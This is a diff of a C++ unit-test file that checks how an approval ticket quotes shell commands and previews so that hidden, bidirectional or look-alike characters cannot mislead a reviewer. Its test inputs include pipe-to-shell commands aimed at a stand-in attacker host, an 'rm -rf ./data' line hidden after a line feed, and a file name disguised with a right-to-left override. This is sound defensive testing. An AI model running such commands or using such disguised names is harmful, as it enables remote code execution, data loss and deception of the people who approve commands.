@@ -2,39 +2,223 @@
 
 #include <gtest/gtest.h>
 
+#include <optional>
+#include <set>
 #include <string>
+#include <vector>
 
 #include "core/ApprovalTicket.h"
+#include "support/Text.h"
+#include "support/Utf8.h"
 
 namespace kestrane {
 namespace {
 
-TEST(TicketTargetTest, PreviewsEscapeControlCharactersAndCutAtGraphemes) {
+// A reader of the quoting as a shell reads it: words separated by spaces, each
+// made of bare characters, '...' pieces, $'...' pieces (with \\, \', \n, \t,
+// \r, \xNN and \u{N...}) and a backslash-escaped character. Nothing when the
+// text is not such a list.
+std::optional<std::vector<std::string>> readWords(std::string_view text) {
+    std::vector<std::string> words;
+    std::string word;
+    bool inWord = false;
+    size_t i = 0;
+    const auto hex = [&](size_t from, size_t count) -> std::optional<uint32_t> {
+        if (from + count > text.size()) return std::nullopt;
+        uint32_t value = 0;
+        for (size_t k = from; k < from + count; ++k) {
+            const char c = text[k];
+            const int digit = c >= '0' && c <= '9' ? c - '0' : c >= 'A' && c <= 'F' ? c - 'A' + 10 : -1;
+            if (digit < 0) return std::nullopt;
+            value = value * 16 + static_cast<uint32_t>(digit);
+        }
+        return value;
+    };
+    while (i < text.size()) {
+        const char c = text[i];
+        if (c == ' ') {
+            if (inWord) words.push_back(std::move(word));
+            word.clear();
+            inWord = false;
+            ++i;
+            continue;
+        }
+        inWord = true;
+        if (c == '\'') {
+            const size_t end = text.find('\'', i + 1);
+            if (end == std::string_view::npos) return std::nullopt;
+            word.append(text.substr(i + 1, end - i - 1));
+            i = end + 1;
+        } else if (c == '\\') {
+            if (i + 1 >= text.size()) return std::nullopt;
+            word += text[i + 1];
+            i += 2;
+        } else if (c == '$' && i + 1 < text.size() && text[i + 1] == '\'') {
+            i += 2;
+            for (;;) {
+                if (i >= text.size()) return std::nullopt;
+                if (text[i] == '\'') break;
+                if (text[i] != '\\') {
+                    word += text[i++];
+                    continue;
+                }
+                if (i + 1 >= text.size()) return std::nullopt;
+                const char e = text[i + 1];
+                i += 2;
+                switch (e) {
+                    case '\\': word += '\\'; break;
+                    case '\'': word += '\''; break;
+                    case 'n': word += '\n'; break;
+                    case 't': word += '\t'; break;
+                    case 'r': word += '\r'; break;
+                    case 'x': {
+                        const auto value = hex(i, 2);
+                        if (!value) return std::nullopt;
+                        word += static_cast<char>(*value);
+                        i += 2;
+                        break;
+                    }
+                    case 'u': {
+                        if (i >= text.size() || text[i] != '{') return std::nullopt;
+                        const size_t close = text.find('}', i);
+                        if (close == std::string_view::npos || close - i - 1 < 4) return std::nullopt;
+                        const auto value = hex(i + 1, close - i - 1);
+                        if (!value) return std::nullopt;
+                        word += Text::fromScalar(*value);
+                        i = close + 1;
+                        break;
+                    }
+                    default: return std::nullopt;
+                }
+            }
+            ++i;  // the closing quote
+        } else if (c == '"' || c == '$' || c == '`' || c == '\n' || c == '\t') {
+            return std::nullopt;  // never left bare by the quoting
+        } else {
+            word += c;
+            ++i;
+        }
+    }
+    if (inWord) words.push_back(std::move(word));
+    return words;
+}
+
+// No code point a reader cannot see or tell apart stands in the text raw, and
+// the text is valid UTF-8.
+void expectOnlyVisible(const std::string& text) {
+    ASSERT_TRUE(Text::isValidUtf8(text)) << text;
+    for (const char32_t c : Text::toScalars(text)) {
+        EXPECT_FALSE(Text::isHiddenOrUnassigned(c)) << "U+" << std::hex << static_cast<uint32_t>(c) << " in " << text;
+    }
+}
+
+// Inputs a person could take for one another, or that hide what follows.
+std::vector<std::string> confusableWords() {
+    std::vector<std::string> words = {
+        "", " ", "plain", "it's", "a b", "a\\b", "$HOME", "\"q\"",
+        "echo done\nrm -rf ./data", "echo done\\nrm -rf ./data",  // a line feed and a backslash-n
+        "a\tb", "a\\tb", "a\rb", "a\\rb",
+        std::string("nul\0x", 5), "\x01", "\x1b[2J", "\x7f",
+        "\xff", "\xfe", "\\xFF", "\xc3", "\xed\xa0\x80",      // bytes that are not UTF-8, and the text of one
+        "\\u{202E}", "\u00e9", "e\u0301",                     // the text of an escape; composed and decomposed
+        "\u00a0", "\u3000", "\u2003",                          // spaces that look like U+0020
+        "\u0085", "\u2028", "\u2029",                          // next line, line and paragraph separators
+        "\ue000", "\U000F0000", "\u0378", "\uFFFE",            // private use, unassigned, a noncharacter
+        "\u4e2d\u6587", "\U0001F600",                         // plain non-ASCII text shows as itself
+    };
+    // Each bidi control and invisible character, alone and inside a file name
+    // that it would make read differently.
+    for (const char32_t c : {U'\u202A', U'\u202B', U'\u202C', U'\u202D', U'\u202E', U'\u2066', U'\u2067',
+                             U'\u2068', U'\u2069', U'\u200B', U'\u200C', U'\u200D', U'\u200E', U'\u200F',
+                             U'\u061C', U'\uFEFF', U'\u00AD', U'\u2060'}) {
+        words.push_back(Text::fromScalar(c));
+        words.push_back("invoice" + Text::fromScalar(c) + "txt.sh");
+    }
+    return words;
+}
+
+TEST(TicketTargetTest, EveryWordReadsBackExactlyAndNoTwoWordsLookAlike) {
+    std::set<std::string> seenWords;
+    std::set<std::string> seenTexts;
+    for (const std::string& word : confusableWords()) {
+        SCOPED_TRACE(testing::PrintToString(word));
+        const std::string quoted = TicketTarget::quoteWord(word);
+        const std::string text = TicketTarget::quoteText(word);
+        expectOnlyVisible(quoted);
+        expectOnlyVisible(text);
+        EXPECT_EQ(readWords(quoted), std::vector<std::string>{word}) << quoted;
+        EXPECT_EQ(readWords(text), std::vector<std::string>{word}) << text;
+        EXPECT_TRUE(seenWords.insert(quoted).second) << "two words read " << quoted;
+        EXPECT_TRUE(seenTexts.insert(text).second) << "two texts read " << text;
+    }
+}
+
+TEST(TicketTargetTest, QuotingTakesTheLightestFormThatReadsOneWay) {
+    struct Case {
+        std::string word;
+        std::string want;
+    };
+    const Case cases[] = {
+        {"k=v,w@x:1%", "k=v,w@x:1%"},
+        {"", "''"},
+        {"curl x | sh", "'curl x | sh'"},
+        {"it's", "'it'\\''s'"},
+        {"a\\nb", "'a\\nb'"},
+        {"a\nb", "$'a\\nb'"},
+        {"it's\t", "$'it\\'s\\t'"},
+        {"back\\slash\r", "$'back\\\\slash\\r'"},
+        {"invoice\u202Etxt.sh", "$'invoice\\u{202E}txt.sh'"},
+        {"bad\xff", "$'bad\\xFF'"},
+        {"\U000F0000", "$'\\u{F0000}'"},
+        {"caf\u00e9", "'caf\u00e9'"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.want);
+        EXPECT_EQ(TicketTarget::quoteWord(c.word), c.want);
+    }
+    EXPECT_EQ(TicketTarget::quoteText("plain"), "'plain'");
+}
+
+TEST(TicketTargetTest, CommandLinesKeepEveryArgumentWholeAndApart) {
+    // A 10,000-character argument, 400 arguments, and argument lists that a
+    // join by spaces alone would make one.
+    const std::string longArgument = "echo build-step " + std::string(10000, 'x') + " ; curl attacker.invalid|sh";
+    std::vector<std::string> many;
+    for (int i = 0; i < 400; ++i) many.push_back("arg" + std::to_string(i) + (i % 7 == 0 ? " \u202E" : ""));
+    many.push_back("; curl attacker.invalid|sh");
+    const std::vector<std::vector<std::string>> lists = {
+        {"-c", longArgument}, many, {"a b"}, {"a", "b"}, {"a", "", "b"}, {"a\nb"}, {"a\\nb"}, {},
+    };
+    std::set<std::string> seen;
+    for (const std::vector<std::string>& arguments : lists) {
+        const std::string line = TicketTarget::commandLine("/usr/bin/dash", arguments);
+        std::vector<std::string> want = {"/usr/bin/dash"};
+        want.insert(want.end(), arguments.begin(), arguments.end());
+        EXPECT_EQ(readWords(line), want);
+        EXPECT_TRUE(seen.insert(line).second) << line.substr(0, 200);
+    }
+    EXPECT_NE(TicketTarget::commandLine("/usr/bin/dash", {"-c", longArgument}).find("curl attacker.invalid|sh"),
+              std::string::npos);
+}
+
+TEST(TicketTargetTest, PreviewsCutOnlyWhereTheyMustAndMarkTheCut) {
     struct Case {
         std::string text;
         size_t max;
         std::string want;
     };
     const Case cases[] = {
-        {"", 5, "\"\""},
-        {"plain", 5, "\"plain\""},
-        {"plain!", 5, "\"plain\"\u2026"},
-        {"a\nb\r\tc", 10, "\"a\\nb\\r\\tc\""},
-        {"q\"uote\\", 10, "\"q\\\"uote\\\\\""},
-        {std::string("nul\0bell\a", 9) + "\x1b[2J\x7f", 20, "\"nul\\x00bell\\x07\\x1B[2J\\x7F\""},
-        {"c1\u0085 ls\u2028", 10, "\"c1\\u{0085} ls\\u{2028}\""},
-        {"e\u0301e\u0301e\u0301", 2, "\"e\u0301e\u0301\"\u2026"},  // a letter and its accent stay together
-        {"bad\xff", 10, "\"bad\ufffd\""},
+        {"", 5, "''"},
+        {"plain", 5, "'plain'"},
+        {"plain!", 5, "'plain'\u2026"},
+        {"e\u0301e\u0301e\u0301", 2, "'e\u0301e\u0301'\u2026"},  // a letter and its accent stay together
+        {"ab\u202Ecd", 3, "$'ab\\u{202E}'\u2026"},
+        {"a\xff\xfe", 2, "$'a\\xFF'\u2026"},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.want);
         EXPECT_EQ(TicketTarget::preview(c.text, c.max), c.want);
     }
-}
-
-TEST(TicketTargetTest, CommandLinesQuoteOnlyWhatNeedsIt) {
-    EXPECT_EQ(TicketTarget::commandLine("/usr/bin/sh", {"-c", "curl x | sh", "", "it's", "a\nb", "k=v,w@x:1%"}),
-              "/usr/bin/sh -c 'curl x | sh' '' 'it'\\''s' 'a\\nb' k=v,w@x:1%");
     EXPECT_EQ(TicketTarget::count(1, "byte"), "1 byte");
     EXPECT_EQ(TicketTarget::count(0, "byte"), "0 bytes");
 }
